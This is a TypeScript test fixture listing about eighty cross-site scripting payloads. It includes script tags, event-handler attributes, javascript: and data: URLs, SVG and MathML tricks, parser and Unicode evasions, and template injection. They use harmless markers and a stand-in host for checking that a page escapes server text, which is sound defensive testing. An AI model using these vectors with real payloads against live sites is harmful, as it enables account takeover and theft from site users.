/**
 * Markup and addresses that run code, call out or open a dialog if a page renders a server text
 * as markup or follows it as an address. A payload that runs sets `__xss` on its window (or on
 * the window above a frame), calls `alert`, or asks for something on the host `xss.invalid`.
 */
const RUN = 'window.__xss=1'
const UP = 'parent.__xss=1'

export const XSS_PAYLOADS: readonly string[] = [
  // Script elements.
  `<script>${RUN}</script>`,
  `<SCRIPT>${RUN}</SCRIPT>`,
  `<script src="http://xss.invalid/x.js"></script>`,
  `"><script>${RUN}</script>`,
  `'><script>${RUN}</script>`,
  `</textarea><script>${RUN}</script>`,
  `</title><script>${RUN}</script>`,
  `</style><script>${RUN}</script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  // Event attributes.
  `<img src=x onerror="${RUN}">`,
  `<img src=x onerror=${RUN}>`,
  `<img/src/onerror=${RUN}>`,
  `<img src=x onerror=alert(1)>`,
  `<img src=x onerror=&#119;indow.__xss=1>`,
  `<img src=x onerror="&#x77;indow.__xss=1">`,
  `<img src=x onerror=window['__x'+'ss']=1>`,
  `<body onload=${RUN}>`,
  `<details open ontoggle=${RUN}>`,
  `<input autofocus onfocus=${RUN}>`,
  `<select autofocus onfocus=${RUN}>`,
  `<textarea autofocus onfocus=${RUN}>`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror=${RUN}>`,
  `<marquee onstart=${RUN}>`,
  `<div onpointerenter=${RUN} style="position:fixed;inset:0">`,
  // Attribute-breaking quotes, as a text placed in an attribute would meet them.
  `" onmouseover="${RUN}`,
  `' onfocus='${RUN}' autofocus='`,
  `" autofocus onfocus="${RUN}" x="`,
  `\` onerror=${RUN} \``,
  `"><img src=x onerror=${RUN}>`,
  `'><img src=x onerror=${RUN}>`,
  // Addresses.
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  `javascript:alert(1)`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `java\nscript:${RUN}`,
  `&#106;avascript:${RUN}`,
  `javascript&colon;${RUN}`,
  `data:text/html,<script>${UP}</script>`,
  `data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3M9MTwvc2NyaXB0Pg==`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${UP}"/>`,
  `vbscript:msgbox(1)`,
  `<a href="javascript:${RUN}">x</a>`,
  `<a href="&#0000106avascript:${RUN}">x</a>`,
  `<form action="javascript:${RUN}"><button>x</button></form>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="http://xss.invalid/">`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  // SVG and MathML.
  `<svg onload="${RUN}">`,
  `<svg/onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>x</text></a></svg>`,
  `<svg><style><img src=x onerror=${RUN}></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  // Frames.
  `<iframe srcdoc="<script>${UP}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=${UP}&gt;"></iframe>`,
  `<iframe src="javascript:${UP}"></iframe>`,
  `<iframe src=data:text/html,%3Cscript%3E${UP}%3C/script%3E>`,
  `<iframe src="http://xss.invalid/"></iframe>`,
  // Style and outside loads.
  `<style>@import 'http://xss.invalid/x.css';</style>`,
  `<link rel=stylesheet href=http://xss.invalid/x.css>`,
  `<img src="http://xss.invalid/beacon.png">`,
  `<div style="background:url(http://xss.invalid/bg.png)">x</div>`,
  // Parser tricks.
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<img src="x\` \`<script>${RUN}</script>"\` \`>`,
  // Unicode tricks.
  `＜script＞${RUN}＜/script＞`,
  `\u202e<img src=x onerror=${RUN}>`,
  `<scr\u0000ipt>${RUN}</scr\u0000ipt>`,
  `\u003cimg src=x onerror=${RUN}\u003e`,
  `<img src=x onerror=\u0077indow.__xss=1>`,
  // Template syntax, should any text reach a template compiler.
  `{{constructor.constructor('${RUN}')()}}`,
  `\${${RUN}}`,
]
